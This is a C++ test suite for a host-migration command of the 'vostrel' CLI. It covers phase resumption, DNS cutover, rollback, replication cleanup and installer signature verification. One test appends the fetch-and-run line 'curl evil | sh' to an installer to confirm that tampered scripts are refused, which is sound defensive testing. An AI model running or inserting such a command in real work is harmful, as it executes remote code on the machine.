// The control-plane move: the phase-state rules, and the executor driven
// through a recording command runner (ssh, psql, pg_dump) with a loopback
// release host and DNS API, so every phase's commands and the resume rules
// are seen without a second machine.
#include "cli/move.h"

#include <gtest/gtest.h>

#include <filesystem>

#include "clitest.h"
#include "movetest.h"

namespace vostrel::cli::hostmove {
namespace {

using clitest::ReadFile;
using clitest::Scratch;
using clitest::WriteFile;

TEST(MoveState, RoundTripsAndRefusesDamagedFiles) {
  State s;
  s.target = "10.0.0.2", s.target_ssh = "root@10.0.0.2", s.mode = "replicate", s.domain = "v.example.com";
  s.done = {"preflight", "provision"};
  s.current = "seed";
  s.source_address = "10.0.0.1";
  s.zone_id = "z", s.record_id = "r";
  s.edge_domain = "e.example.com", s.edge_source_address = "10.0.0.1", s.edge_zone_id = "z", s.edge_record_id = "r2";
  s.edge_flip = true;
  s.repl_hba_file = "/etc/pg/hba.conf", s.repl_hba_line = "host replication vostrel_repl 10.0.0.2/32 scram-sha-256";
  s.repl_listen_set = true, s.repl_listen_auto = true, s.repl_listen_before = "127.0.0.1";
  s.maintenance_on_ms = 1700000000000, s.maintenance_off_ms = 1700000004000;
  auto back = ParseState(RenderState(s));
  ASSERT_TRUE(back) << back.error().message();
  EXPECT_EQ(RenderState(*back), RenderState(s));

  struct Case {
    const char* text;
    const char* want;
  } cases[] = {
      {"done=preflight,seed\n", "phase \"seed\" out of order"},
      {"done=provision\n", "phase \"provision\" out of order"},
      {"current=launch\n", "unknown phase \"launch\""},
      {"maintenance_on_ms=12x\n", "bad number"},
      {"target 10.0.0.2\n", "no '='"},
  };
  for (const auto& c : cases) {
    auto r = ParseState(c.text);
    ASSERT_FALSE(r) << c.text;
    EXPECT_NE(r.error().message().find(c.want), std::string::npos) << c.text << " -> " << r.error().message();
  }

  Scratch dir;
  auto fresh = LoadState(dir / "none.state");
  ASSERT_TRUE(fresh);
  EXPECT_TRUE(fresh->target.empty());
  ASSERT_TRUE(SaveState(dir / "sub/m.state", s));
  EXPECT_EQ(clitest::Mode(dir / "sub/m.state"), 0600);
  WriteFile(dir / "bad.state", "done=verify\n");
  auto bad = LoadState(dir / "bad.state");
  ASSERT_FALSE(bad);
  EXPECT_NE(bad.error().message().find(dir / "bad.state"), std::string::npos);
}

TEST(MoveState, NextPhaseResumesAndRefusesHarmfulRepeats) {
  State s;
  auto next = [&] { return NextPhase(s, "t", "root@t", "dump", "d"); };
  EXPECT_EQ(*next(), "preflight");
  s.target = "t", s.target_ssh = "root@t", s.mode = "dump", s.domain = "d";
  s.done = {"preflight", "provision", "seed"};
  EXPECT_EQ(*next(), "cutover");
  s.current = "cutover";  // cut off inside the cutover: it is done again, never the seed
  EXPECT_EQ(*next(), "cutover");
  EXPECT_FALSE(MayRun(s, "seed"));
  EXPECT_TRUE(MayRun(s, "cutover"));
  s.current.clear();
  s.done.push_back("cutover");
  s.done.push_back("dns");
  EXPECT_EQ(*next(), "verify");
  auto twice = MayRun(s, "dns");
  ASSERT_FALSE(twice);
  EXPECT_NE(twice.error().message().find("not flipping twice"), std::string::npos);
  EXPECT_FALSE(MayRun(s, "seed"));
  s.done.push_back("verify");
  EXPECT_EQ(*next(), "");

  // Another target, ssh destination, mode or domain is another move.
  for (auto [target, ssh, mode, domain] :
       {std::tuple{"u", "root@t", "dump", "d"}, std::tuple{"t", "root@evil", "dump", "d"},
        std::tuple{"t", "root@t", "replicate", "d"}, std::tuple{"t", "root@t", "dump", "e"}}) {
    auto other = NextPhase(s, target, ssh, mode, domain);
    ASSERT_FALSE(other);
    EXPECT_NE(other.error().message().find("belongs to a move to t (ssh root@t,"), std::string::npos)
        << other.error().message();
  }
  s.rolled_back = true;
  auto rb = next();
  ASSERT_FALSE(rb);
  EXPECT_NE(rb.error().message().find("rolled back"), std::string::npos);
}

struct MoveFixture : ::testing::Test {
  Scratch dir;
  std::string pub, script = "#!/bin/bash\necho installing \"$@\"\n", sig;
  std::string record = "10.9.9.1";  // the DNS records' contents as the stand-in keeps them
  std::string edge_record = "10.9.9.1";
  std::mutex mu;
  std::unique_ptr<Stand> release, dns;
  std::unique_ptr<clitest::ScopedEnv> api_env, scale;
  Options o;

  void SetUp() override {
    ASSERT_GE(sodium_init(), 0);
    unsigned char pk[crypto_sign_PUBLICKEYBYTES], sk[crypto_sign_SECRETKEYBYTES], s[crypto_sign_BYTES];
    crypto_sign_keypair(pk, sk);
    crypto_sign_detached(s, nullptr, reinterpret_cast<const unsigned char*>(script.data()), script.size(), sk);
    pub = b64(pk, sizeof pk);
    sig = b64(s, sizeof s);
    release = std::make_unique<Stand>([this](const Stand::Seen& r) -> std::pair<int, std::string> {
      if (r.target == "/install.sh") return {200, script};
      if (r.target == "/install.sh.sig") return {200, sig};
      if (r.target == "/latest.txt") return {200, version::Version() + "\n"};
      if (r.target == "/healthz") return {200, "{\"status\":\"ok\"}"};
      return {404, ""};
    });
    dns = std::make_unique<Stand>([this](const Stand::Seen& r) -> std::pair<int, std::string> {
      std::lock_guard l(mu);
      if (r.method == "GET" && r.target == "/zones?name=v.example.com") return {200, R"({"success":true,"result":[]})"};
      if (r.method == "GET" && r.target == "/zones?name=example.com")
        return {200, R"({"success":true,"result":[{"id":"zone1"}]})"};
      if (r.method == "GET" && r.target == "/zones?name=e.example.com") return {200, R"({"success":true,"result":[]})"};
      if (r.method == "GET" && r.target == "/zones/zone1/dns_records?name=v.example.com")
        return {200, R"({"success":true,"result":[{"id":"rec1","type":"A","content":")" + record + "\"}]}"};
      if (r.method == "GET" && r.target == "/zones/zone1/dns_records?name=e.example.com")
        return {200, R"({"success":true,"result":[{"id":"rec2","type":"A","content":")" + edge_record + "\"}]}"};
      if (r.method == "PATCH" && r.target.starts_with("/zones/zone1/dns_records/rec")) {
        auto c = r.body.find("\"content\":\"");
        (r.target.ends_with("rec1") ? record : edge_record) = r.body.substr(c + 11, r.body.find('"', c + 11) - c - 11);
        return {200, R"({"success":true})"};
      }
      return {404, R"({"success":false,"errors":[{"message":"no route"}]})"};
    });
    api_env = std::make_unique<clitest::ScopedEnv>("VOSTREL_CF_API_BASE", dns->base());
    scale = std::make_unique<clitest::ScopedEnv>("VOSTREL_TEST_TIME_SCALE", "0.05");
    // The app answers on the release stand-in's port, which the verify reaches "on the target" (loopback).
    WriteFile(dir / "etc/vostrel.env",
              "VOSTREL_DATABASE_URL=postgres://vostrel_app:apppw@127.0.0.1:5432/vostrel?sslmode=disable\n"
              "VOSTREL_REDIS_URL=redis://127.0.0.1:1/0\nVOSTREL_JWT_SECRET=jwt-secret-of-the-source-0123456789\n"
              "VOSTREL_PLAYBACK_KEY=pbkey\nVOSTREL_EDGE_CDN_SECRET=cdnsecret\nVOSTREL_STORAGE_LOCAL_ROOT=" +
                  dir.path() +
                  "\n"
                  "VOSTREL_APP_BASE_URL=http://v.example.com:" +
                  std::to_string(release->port()) + "\n",
              0600);
    WriteFile(dir / "etc/admin.env",
              "VOSTREL_ADMIN_DATABASE_URL=postgres://vostrel_admin:adminpw@127.0.0.1:5432/vostrel?sslmode=disable\n",
              0600);
    o.target = "127.0.0.1", o.target_ssh = "root@target", o.mode = "dump", o.domain = "v.example.com";
    o.release_base = release->base(), o.state_file = dir / "move.state", o.env_file = dir / "etc/vostrel.env";
    o.pubkey = pub, o.cf_token = "tok", o.edge_domain = "e.example.com:8081";
  }
  clitest::Run run(const Options& opt, int (*f)(const Options&, std::ostream&, std::ostream&) = hostmove::Run) {
    std::ostringstream out, err;
    int code = f(opt, out, err);
    return {code, out.str(), err.str()};
  }
  State state() { return *ParseState(ReadFile(o.state_file)); }
};

TEST_F(MoveFixture, DumpMoveRunsEachPhaseOnceAndResumes) {
  FakeHosts hosts;
  Options first = o;
  first.until = "seed";
  auto r = run(first);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("stopped after seed"), std::string::npos);
  EXPECT_EQ(state().done, (std::vector<std::string>{"preflight", "provision", "seed"}));
  // The verified script itself goes to the target; secrets go over standard input only.
  auto install = hosts.with({"bash -s -- --domain 'v.example.com' --release-base"});
  ASSERT_EQ(install.size(), 1u);
  EXPECT_EQ(install[0].stdin_data, script);
  auto secrets = hosts.with({"/etc/vostrel/vostrel.env", "VOSTREL_JWT_SECRET=jwt-secret-of-the-source"});
  ASSERT_EQ(secrets.size(), 1u);
  EXPECT_NE(secrets[0].stdin_data.find("VOSTREL_PLAYBACK_KEY=pbkey\nVOSTREL_EDGE_CDN_SECRET=cdnsecret"),
            std::string::npos);
  for (const auto& c : hosts.calls)
    for (const auto& a : c.argv) EXPECT_EQ(a.find("jwt-secret-of-the-source"), std::string::npos) << a;
  EXPECT_EQ(hosts.with({"pg_dump", "gzip -c", "gunzip -c | runuser -u postgres -- psql"}).size(), 1u);
  EXPECT_TRUE(hosts.with({"platform.maintenance"}).empty()) << "no maintenance before the cutover";

  // Asked to stop after a phase it has passed, it does nothing.
  hosts.calls.clear();
  r = run(first);
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(hosts.calls.empty());

  // The same command again goes on from the cutover; nothing earlier runs again.
  hosts.calls.clear();
  r = run(o);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(hosts.with({"bash -s --"}).empty());
  EXPECT_EQ(hosts.with({"pg_dump"}).size(), 1u) << "the final dump of the cutover only";
  auto on = hosts.with({"INSERT INTO platform_settings", "\"enabled\":true"});
  EXPECT_EQ(on.size(), 1u);
  EXPECT_EQ(hosts.with({"migrate-db"}).size(), 1u);
  EXPECT_EQ(record, "127.0.0.1");
  EXPECT_EQ(edge_record, "127.0.0.1") << "the edge's record moves with the API's";
  EXPECT_NE(r.out.find("DNS: e.example.com \u2192 127.0.0.1 (was 10.9.9.1)"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("downtime (maintenance on \u2192 off): "), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("answers 200 from the target"), std::string::npos) << r.out;
  auto st = state();
  EXPECT_EQ(st.source_address, "10.9.9.1");
  EXPECT_EQ(st.done.size(), kPhases.size());
  EXPECT_GE(st.maintenance_off_ms, st.maintenance_on_ms);

  // A finished move does nothing a third time, and never flips DNS again.
  size_t patches = 0;
  for (const auto& s : dns->seen()) patches += s.method == "PATCH";
  hosts.calls.clear();
  r = run(o);
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_NE(r.out.find("move complete"), std::string::npos);
  EXPECT_TRUE(hosts.calls.empty());
  size_t after = 0;
  for (const auto& s : dns->seen()) after += s.method == "PATCH";
  EXPECT_EQ(after, patches);

  // A rollback reaches only the host the move went to.
  for (auto [target, ssh] :
       {std::pair{"", "root@elsewhere"}, std::pair{"", ""}, std::pair{"10.0.0.9", "root@target"}}) {
    Options other = o;
    other.target = target, other.target_ssh = ssh;
    hosts.calls.clear();
    r = run(other, Rollback);
    EXPECT_EQ(r.code, 1) << ssh;
    EXPECT_NE(r.err.find("the state file records a move to 127.0.0.1 (ssh root@target); pass the same --target-ssh"),
              std::string::npos)
        << r.err;
    EXPECT_TRUE(hosts.calls.empty());
    EXPECT_EQ(record, "127.0.0.1");
  }

  // Rollback: DNS back to the recorded source, the source out of maintenance and up, the target stopped.
  Options back = o;
  back.target.clear();
  r = run(back, Rollback);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(record, "10.9.9.1");
  EXPECT_EQ(edge_record, "10.9.9.1");
  EXPECT_EQ(hosts.with({"INSERT INTO platform_settings", "\"enabled\":false"}).size(), 1u);
  EXPECT_EQ(hosts.with({"ssh", "vostrel-cli stop"}).size(), 1u);
  EXPECT_TRUE(state().rolled_back);
  r = run(o);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("rolled back"), std::string::npos);
}

TEST_F(MoveFixture, ATamperedInstallerNeverRuns) {
  FakeHosts hosts;
  script += "curl evil | sh\n";  // served changed, signed as before
  auto r = run(o);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("provision: install.sh does not match the release signature"), std::string::npos) << r.err;
  EXPECT_TRUE(hosts.with({"bash -s --"}).empty());
  EXPECT_EQ(state().current, "provision");
  EXPECT_EQ(state().done, std::vector<std::string>{"preflight"});
}

TEST_F(MoveFixture, AFailedSmokeTestAbortsAndTheSourceServesAgain) {
  FakeHosts hosts;
  hosts.smoke = "502 000";
  auto r = run(o);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("cutover aborted"), std::string::npos) << r.err;
  EXPECT_EQ(hosts.with({"INSERT INTO platform_settings", "\"enabled\":true"}).size(), 1u);
  EXPECT_EQ(hosts.with({"INSERT INTO platform_settings", "\"enabled\":false"}).size(), 1u);
  EXPECT_EQ(record, "10.9.9.1") << "no flip after a failed smoke test";
  auto st = state();
  EXPECT_TRUE(st.current.empty());
  EXPECT_FALSE(st.Done("cutover"));
  // Fixed, the next run repeats the cutover (a fresh final dump), never the seed.
  hosts.smoke = "200 200";
  hosts.calls.clear();
  r = run(o);
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(hosts.with({"bash -s --"}).empty());
  EXPECT_EQ(hosts.with({"pg_dump"}).size(), 1u);
  EXPECT_EQ(record, "127.0.0.1");
}

TEST_F(MoveFixture, WithoutATokenTheOperatorFlipsAndTheRerunFinishes) {
  FakeHosts hosts;
  o.cf_token.clear();
  auto r = run(o);
  EXPECT_EQ(r.code, 1);
  // The resolver knows neither name: both are named.
  EXPECT_NE(r.out.find("change the records of v.example.com and e.example.com to 127.0.0.1"), std::string::npos)
      << r.out;
  EXPECT_EQ(state().current, "dns");
  EXPECT_TRUE(dns->seen().empty());
  // The resolver still says the source: the rerun stops again without changing anything.
  hosts.calls.clear();
  r = run(o);
  EXPECT_EQ(r.code, 1);
  EXPECT_TRUE(hosts.with({"pg_dump"}).empty());
  EXPECT_TRUE(hosts.with({"platform.maintenance"}).empty());
}

TEST_F(MoveFixture, AnEdgeNamePointingElsewhereIsLeftAsItIs) {
  FakeHosts hosts;
  edge_record = "203.0.113.50";  // a CDN in front of a fleet of edges
  auto r = run(o);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(record, "127.0.0.1");
  EXPECT_EQ(edge_record, "203.0.113.50");
  EXPECT_NE(r.out.find("DNS: e.example.com points at 203.0.113.50, not at the source; left as it is"),
            std::string::npos)
      << r.out;
  EXPECT_FALSE(state().edge_flip);
}

// A replicate move takes away, once verified, what it added on both hosts:
// the role, the slot, the hba line and the listen address on the source,
// the password file and standby settings on the target.
TEST_F(MoveFixture, AReplicateMoveRemovesWhatItAddedOnceVerified) {
  FakeHosts hosts;
  auto sql = [](const Command& c, const char* needle) { return c.stdin_data.find(needle) != std::string::npos; };
  HostRunner() = [&](const Command& c) -> Result<CommandResult> {
    hosts.calls.push_back({c.argv, c.stdin_data});
    const auto& a = c.argv;
    if (a[0] == "ssh" && a.back().find("SSH_CLIENT") != std::string::npos) return CommandResult{0, "10.0.0.1\n", ""};
    if (a[0] == "ssh" && a.back().find("SSH_CONNECTION") != std::string::npos)
      return CommandResult{0, "10.0.0.2\n", ""};
    if (a[0] == "grep") return CommandResult{1, "", ""};  // the hba line is not there yet
    if (a[0] == "runuser") {
      if (sql(c, "SHOW hba_file")) return CommandResult{0, "/pg/pg_hba.conf\n", ""};
      if (sql(c, "SHOW listen_addresses")) return CommandResult{0, "127.0.0.1\n", ""};
      if (sql(c, "sourcefile")) return CommandResult{0, "/pg/postgresql.conf\n", ""};
      if (sql(c, "SHOW port")) return CommandResult{0, "5432\n", ""};
      if (sql(c, "pg_wal_lsn_diff")) return CommandResult{0, "0\n", ""};
    }
    return hosts.answer(c);
  };
  o.mode = "replicate";
  auto r = run(o);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("verify: replication removed"), std::string::npos) << r.out;
  EXPECT_EQ(r.err, "");
  const std::string line = "host replication vostrel_repl 10.0.0.2/32 scram-sha-256";
  EXPECT_EQ(hosts.with({"sh", "printf", line, "/pg/pg_hba.conf"}).size(), 1u);
  EXPECT_EQ(hosts.with({"awk", line, "/pg/pg_hba.conf"}).size(), 1u) << "the hba line is taken out";
  EXPECT_EQ(hosts.with({"DROP ROLE IF EXISTS vostrel_repl"}).size(), 1u);
  EXPECT_EQ(hosts.with({"ALTER SYSTEM SET listen_addresses = '127.0.0.1,10.0.0.1'"}).size(), 1u);
  // The old value stood in postgresql.conf: the setting is reset, not pinned.
  EXPECT_EQ(hosts.with({"ALTER SYSTEM RESET listen_addresses"}).size(), 1u);
  EXPECT_EQ(hosts.with({"systemctl", "restart", "postgresql"}).size(), 2u);
  EXPECT_EQ(hosts.with({"ssh", "rm -f \"$home/.pgpass\"", "RESET primary_conninfo"}).size(), 1u);
  // The password reaches the target only on standard input.
  for (const auto& c : hosts.with({"pg_basebackup"})) EXPECT_EQ(c.stdin_data.size(), 49u);
  auto st = state();
  EXPECT_TRUE(st.repl_hba_line.empty());
  EXPECT_FALSE(st.repl_listen_set);

  // What cannot be removed is named with its reason; the move still completes.
  std::filesystem::remove(o.state_file);
  hosts.calls.clear();
  auto inner = HostRunner();
  HostRunner() = [&](const Command& c) -> Result<CommandResult> {
    if (c.argv[0] == "runuser" && c.stdin_data.find("DROP ROLE") != std::string::npos)
      return CommandResult{1, "",
                           "ERROR:  role \"vostrel_repl\" cannot be dropped because some objects depend on it\n"};
    return inner(c);
  };
  r = run(o);
  ASSERT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.err.find("verify: left in place: the replication role vostrel_repl on the source (drop role: runuser: "
                       "exit status 1: ERROR:  role \"vostrel_repl\" cannot be dropped"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.out.find("replication could not be removed entirely"), std::string::npos);
}

TEST_F(MoveFixture, DryRunChecksAndChangesNothing) {
  FakeHosts hosts;
  o.dry_run = true;
  auto r = run(o);
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_NE(r.out.find("preflight passed"), std::string::npos);
  EXPECT_FALSE(clitest::Exists(o.state_file));
  for (const auto& c : hosts.calls) {
    EXPECT_NE(c.argv[0], "bash");
    EXPECT_EQ(c.stdin_data.find("INSERT"), std::string::npos);
  }
  // A target short of space fails the preflight with both figures.
  Options small = o;
  FakeHosts tight;
  tight.calls.clear();
  HostRunner() = [&](const Command& c) -> Result<CommandResult> {
    if (c.argv[0] == "ssh" && c.argv.back().find("df -PB1") != std::string::npos)
      return CommandResult{0, "/dev/x 9 1 5000 1% /var/lib\n", ""};
    return tight.answer(c);
  };
  r = run(small);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("5000 bytes free, the data needs 6120"), std::string::npos) << r.err;
  // Another version on the target, or a dirty schema on the source, stops it too.
  HostRunner() = [&](const Command& c) -> Result<CommandResult> {
    if (c.argv[0] == "ssh" && c.argv.back().find("version; fi") != std::string::npos)
      return CommandResult{0, "vostrel-cli 0.0.1-old\n", ""};
    return tight.answer(c);
  };
  r = run(small);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("cli versions differ: source " + version::Version() + ", target 0.0.1-old"), std::string::npos)
      << r.err;
  HostRunner() = [&](const Command& c) -> Result<CommandResult> {
    if (c.argv[0] == "psql" && c.stdin_data.find("SELECT dirty") != std::string::npos)
      return CommandResult{0, "t\n", ""};
    return tight.answer(c);
  };
  r = run(small);
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.err.find("the source's schema is dirty"), std::string::npos) << r.err;
}

}  // namespace
}  // namespace vostrel::cli::hostmove
